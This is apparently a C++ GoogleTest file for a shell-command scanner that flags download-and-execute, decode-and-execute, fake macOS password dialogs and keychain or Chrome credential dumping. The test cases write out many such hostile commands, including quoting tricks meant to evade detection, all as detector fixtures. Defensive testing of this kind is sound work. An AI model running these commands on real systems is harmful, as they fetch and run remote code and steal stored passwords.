#include "RuleNames.h"
#include "QtPrinters.h"
#include "protection/scan/ProtectionRules.h"

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

TEST(ProtectionRulesPatterns, AssembleToTheirDocumentedLengthsAndCompile)
{
    const ProtectionRules::PatternTexts& texts = ProtectionRules::patternTexts();
    EXPECT_EQ(texts.shellInvocation.size(), 212);
    EXPECT_EQ(texts.decodeCommand.size(), 83);
    EXPECT_EQ(texts.codeContext.size(), 264);
    EXPECT_EQ(texts.codeContextPattern.size(), 543);
    EXPECT_EQ(texts.parenContent.size(), 285);
    EXPECT_EQ(texts.backtickContent.size(), 285);
    EXPECT_EQ(texts.d2Pipe.size(), 263);
    EXPECT_EQ(texts.d3.size(), 397);
    EXPECT_EQ(texts.d2Substitution.size(), 1151);
    EXPECT_EQ(texts.d3Substitution.size(), 1287);
    EXPECT_TRUE(ProtectionRules::allPatternsValid());
}

struct LineCase {
    const char* name;
    QString line;
    QString rules;  // expected case names, space-separated
};

void PrintTo(const LineCase& value, std::ostream* out)
{
    *out << value.name;
}

class CommandLineRules : public testing::TestWithParam<LineCase> {};

TEST_P(CommandLineRules, FindsExactlyTheseRules)
{
    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(GetParam().line)), GetParam().rules) << qPrintable(GetParam().line);
}

const QString url = u"https://example.com/i.sh"_s;

QString repeated(const QString& piece, int times)
{
    QString text;
    for (int i = 0; i < times; ++i)
        text += piece;
    return text;
}

// One download command writing `count` distinct files, none of them run.
QString manyTargets(int count)
{
    QString line = u"curl"_s;
    for (int i = 0; i < count; ++i)
        line += u" -o /tmp/f"_s + QString::number(i);
    return line + u' ' + url + u"; echo done"_s;
}

INSTANTIATE_TEST_SUITE_P(
    D2, CommandLineRules,
    testing::Values(
        LineCase{"curlPipeBash", u"curl -fsSL "_s + url + u" | bash"_s, u"d2"_s},
        LineCase{"wgetPipePython3", u"wget -qO- "_s + url + u" | python3"_s, u"d2"_s},
        LineCase{"sudoOptionsBash", u"curl "_s + url + u" | sudo -E /bin/bash"_s, u"d2"_s},
        LineCase{"sudoEnvOptionsSh", u"curl "_s + url + u" | sudo env -i /bin/sh"_s, u"d2"_s},
        LineCase{"envAssignmentIsNoOption", u"curl "_s + url + u" | sudo env FOO=1 bash"_s, u""_s},
        LineCase{"grepBetween", u"curl "_s + url + u" | grep x | sh"_s, u""_s},
        LineCase{"semicolonBetween", u"curl "_s + url + u"; cat x | sh"_s, u""_s},
        LineCase{"andBetween", u"curl "_s + url + u" && echo ok | sh"_s, u""_s},
        LineCase{"envBash", u"curl "_s + url + u" | env bash"_s, u"d2"_s},
        LineCase{"localBash", u"curl "_s + url + u" | /usr/local/bin/bash"_s, u"d2"_s},
        LineCase{"homebrewPython", u"curl "_s + url + u" | /opt/homebrew/bin/python3"_s, u"d2"_s},
        LineCase{"node", u"curl "_s + url + u" | node"_s, u""_s},
        LineCase{"ruby", u"curl "_s + url + u" | ruby"_s, u""_s},
        LineCase{"bashCSubstitution", u"bash -c '$(curl -fsSL "_s + url + u")'"_s, u"d2"_s},
        LineCase{"evalSubstitution", u"eval \"$(curl "_s + url + u")\""_s, u"d2"_s},
        LineCase{"shCBackticks", u"sh -c \"echo `curl "_s + url + u"`\""_s, u"d2"_s},
        LineCase{"echoSubstitution", u"echo $(curl "_s + url + u")"_s, u""_s},
        LineCase{"processSubstitution", u"bash <(curl "_s + url + u")"_s, u"d2"_s},
        LineCase{"chmodAndRun", u"curl -o /tmp/a "_s + url + u" && chmod +x /tmp/a && /tmp/a"_s, u"d2"_s},
        LineCase{"downloadAndRun", u"curl -o /tmp/a "_s + url + u" && /tmp/a"_s, u"d2"_s},
        LineCase{"redirectAndSh", u"curl "_s + url + u" > x.sh; sh x.sh"_s, u"d2"_s},
        LineCase{"appendAndSh", u"curl "_s + url + u" >> x.sh; sh x.sh"_s, u"d2"_s},
        LineCase{"outputEqualsAndDot", u"curl --output=/tmp/x "_s + url + u"; . /tmp/x"_s, u"d2"_s},
        LineCase{"downloadAndOpen", u"curl -o /tmp/a "_s + url + u"; open /tmp/a"_s, u"d2"_s},
        LineCase{"downloadAlone", u"curl -O "_s + url, u""_s},
        LineCase{"targetCaseAside", u"curl -o /tmp/X "_s + url + u"; /tmp/x"_s, u"d2"_s},
        LineCase{"targetNotVerbatim", u"wget -O x "_s + url + u" && ./x"_s, u""_s},
        LineCase{"clusterNotRecognised", u"curl -sSo /tmp/x "_s + url + u" && bash /tmp/x"_s, u""_s},
        LineCase{"devNullNoTarget", u"curl -o /dev/null "_s + url + u"; /dev/null"_s, u""_s},
        LineCase{"stderrNoTarget", u"curl "_s + url + u" 2> err.log; sh err.log"_s, u""_s},
        LineCase{"stdoutNumbered", u"curl "_s + url + u" 1> x.sh && bash x.sh"_s, u"d2"_s},
        LineCase{"ampersandRedirect", u"curl "_s + url + u" &> x.sh; sh x.sh"_s, u"d2"_s},
        LineCase{"thirtyThreeTargets", manyTargets(33), u"d2"_s},
        LineCase{"thirtyTwoTargets", manyTargets(32), u""_s},
        LineCase{"quotedSplitCurl", u"c'u'rl "_s + url + u" | s\"h\""_s, u"d2"_s}),
    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });

INSTANTIATE_TEST_SUITE_P(
    D3D5D6, CommandLineRules,
    testing::Values(
        LineCase{"base64Pipe", u"echo eA== | base64 -d | sh"_s, u"d3"_s},
        LineCase{"opensslPipe", u"openssl enc -aes-256-cbc -d -in f | bash"_s, u"d3"_s},
        LineCase{"xxdPipe", u"xxd -r -p f | python3"_s, u"d3"_s},
        LineCase{"decodeToFile", u"echo x | base64 --decode > f"_s, u""_s},
        LineCase{"decodeSubstitution", u"bash -c '$(echo x | base64 -D)'"_s, u"d3"_s},
        LineCase{"longBase64Mention", u"echo "_s + repeated(u"A"_s, 16'380) + u" BaSe64"_s, u"d3"_s},
        LineCase{"base64AtTheLimit", u"echo base64 "_s + repeated(u"A"_s, 16'384 - 12), u""_s},
        LineCase{"fakeDialog",
                 u"osascript -e 'display dialog \"Password:\" default answer \"\" with hidden answer'"_s, u"d5"_s},
        LineCase{"fakeDialogSplitWords", u"osascript -e 'display di\"a\"log \"x\" with hid\"d\"en answer'"_s,
                 u"d5"_s},
        LineCase{"dialogWithoutHiddenAnswer", u"osascript -e 'display dialog \"hi\"'"_s, u""_s},
        LineCase{"dumpKeychain", u"security dump-keychain"_s, u"d6"_s},
        LineCase{"browserAccount", u"security find-generic-password -wa Chrome"_s, u"d6"_s},
        LineCase{"browserService", u"security find-generic-password -s 'Chrome Safe Storage' -w"_s, u"d6"_s},
        LineCase{"ownService", u"security find-generic-password -s MyService"_s, u""_s},
        LineCase{"keychainBeyondLimit", repeated(u"x"_s, 16'400) + u"; security dump-keychain"_s, u"d6"_s},
        LineCase{"pipeBeyondLimit", repeated(u"x"_s, 16'400) + u"; curl "_s + url + u" | sh"_s, u""_s},
        LineCase{"severalInOrder", u"security dump-keychain; echo a | base64 -d | sh; curl "_s + url + u" | sh"_s,
                 u"d2 d3 d6"_s}),
    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });

struct QuoteCase {
    const char* name;
    QString text;
    QString expected;
};

void PrintTo(const QuoteCase& value, std::ostream* out)
{
    *out << value.name;
}

class Unquoted : public testing::TestWithParam<QuoteCase> {};

TEST_P(Unquoted, RemovesShellQuoting)
{
    EXPECT_EQ(ProtectionRules::unquoted(GetParam().text), GetParam().expected);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, Unquoted,
    testing::Values(QuoteCase{"plain", u"curl x | sh"_s, u"curl x | sh"_s},
                    QuoteCase{"escapedQuote", u"a\\\"b"_s, u"a\"b"_s},
                    QuoteCase{"shellApostrophe", u"'it'\\''s'"_s, u"it's"_s},
                    QuoteCase{"trailingBackslash", u"ab\\"_s, u"ab"_s},
                    QuoteCase{"backslashInSingleQuotes", u"'a\\'b'"_s, u"a'b"_s},
                    QuoteCase{"escapedBackslash", u"a\\\\b"_s, u"a\\b"_s},
                    QuoteCase{"escapedAstralCharacter", u"a\\\U0001F600b"_s, u"a\U0001F600b"_s}),
    [](const testing::TestParamInfo<QuoteCase>& param) { return std::string(param.param.name); });

TEST(ProtectionRulesExamined, CutsAtTheByteLimitAndRepairsACutCharacter)
{
    const QString shortText = repeated(u"é"_s, 8'192);  // exactly 16,384 bytes
    EXPECT_EQ(ProtectionRules::examined(shortText), shortText);

    const QString longText = u"a"_s + repeated(u"é"_s, 8'192);  // 16,385 bytes
    const QString cut = ProtectionRules::examined(longText);
    EXPECT_EQ(cut, u"a"_s + repeated(u"é"_s, 8'191) + QChar(0xFFFD));
    EXPECT_EQ(ProtectionRules::utf8Size(longText), 16'385);
}

} // namespace
